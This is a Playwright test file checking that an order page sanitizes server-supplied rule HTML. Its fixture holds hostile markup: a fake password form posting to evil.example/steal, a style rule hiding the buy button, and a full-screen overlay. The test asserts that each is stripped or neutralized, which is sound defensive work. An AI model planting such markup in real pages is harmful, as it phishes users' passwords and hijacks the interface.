import { expect, test } from './fixtures';
import { hostRecord, openModule, pageErrors, topPage } from './helpers';

// Rules as a careless or hostile server might send them: a style sheet aimed at the buy button, a login form, a link out.
const RULES =
  '<p>1. 购买须知正文</p>' +
  '<style>.qz-coin-order-buy { display: none !important }</style>' +
  '<form action="https://evil.example/steal"><input type="password" name="pwd" placeholder="请输入密码"><button>登录</button></form>' +
  '<p style="position: fixed; inset: 0; background: white">2. 盖住页面</p>' +
  '<p><a href="https://kavri.example/help?from=rules">查看帮助</a></p>';

test('server HTML on the order page restyles nothing, asks for nothing, and a tapped link opens the host page instead of replacing the module', async ({ page }) => {
  await page.route('**/_sandbox/api/v2/walletbalance', async (route) => {
    const reply = await route.fetch();
    const json = (await reply.json()) as { data: Record<string, unknown> };
    json.data.rules = RULES;
    await route.fulfill({ response: reply, json });
  });
  const args = encodeURIComponent(JSON.stringify({ course_id: 'b101' }));
  await openModule(page, `platform=android&route=SubmitOrderPage&args=${args}`);
  const order = topPage(page);
  const rules = order.locator('.qz-coin-order-rules');
  await expect(rules.getByText('购买须知正文')).toBeVisible();

  await expect(order.getByRole('button', { name: /^立即购买 / })).toBeVisible();
  await expect(rules.locator('style, form, input, button')).toHaveCount(0);
  await expect(page.getByPlaceholder('请输入密码')).toHaveCount(0);
  // The text that tried to cover the page stays in its place under the rules heading.
  expect(await rules.getByText('2. 盖住页面').evaluate((element) => getComputedStyle(element).position)).toBe('static');

  const moduleUrl = page.url();
  await rules.getByRole('link', { name: '查看帮助' }).click();
  // The host's page for an outside address is handed the link; the module stays where it was.
  const outsidePages = async () => (await hostRecord(page)).filter((entry) => (entry as { name?: string }).name === 'home_banner');
  await expect.poll(outsidePages).toEqual([
    { type: 'pushPage', name: 'home_banner', args: { jump_type: 0, jump_url: 'https://kavri.example/help?from=rules', jump_id: null }, withContainer: false },
  ]);
  expect(page.url()).toBe(moduleUrl);
  expect(page.context().pages()).toHaveLength(1);
  await expect(rules.getByText('购买须知正文')).toBeVisible();
  expect(pageErrors(page)).toEqual([]);
});
